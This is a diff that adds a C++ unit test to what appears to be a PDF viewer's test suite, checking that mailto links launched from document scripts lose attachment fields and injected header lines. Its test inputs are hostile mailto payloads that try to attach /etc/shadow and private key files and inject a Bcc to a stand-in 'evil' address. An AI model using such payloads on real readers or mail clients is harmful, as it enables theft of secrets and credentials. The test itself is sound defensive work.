@@ -49,6 +49,21 @@ TEST_F(DocLinks, AnAddressIsScreenedAsItResolves) {
   EXPECT_THAT(run.err, Not(HasSubstr("evil")));
 }
 
+// A mail address reaches the mail program with the fields of a mail form only: no attachment named
+// by path, no header line added through a field.
+TEST_F(DocLinks, AMailAddressCarriesNoAttachmentOrHeader) {
+  const ProcessResult run = ExpectInDocument({
+      {"app.launchURL('mailto:a@example.test?attach=/home/u/secret&"
+       "attachment=file:///home/u/key&subject=x%0d%0aBcc:spy@evil.test&body=Hi')",
+       "undefined"},
+      {"getURL('mailto:a@example.test?cc=c@example.test&Attach=/etc/shadow')", "undefined"},
+  });
+  EXPECT_THAT(run.err, HasSubstr("mailto:a@example.test?subject=x&body=Hi "));
+  EXPECT_THAT(run.err, HasSubstr("mailto:a@example.test?cc=c@example.test"));
+  for (const char* gone : {"secret", "key", "shadow", "evil", "ttach"})
+    EXPECT_THAT(run.err, Not(HasSubstr(gone)));
+}
+
 // Reading the path of another open document is taking data from the disk, as reading one's own is.
 TEST_F(DocLinks, AnotherDocumentsPathIsDataTaken) {
   PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("other.pdf"));
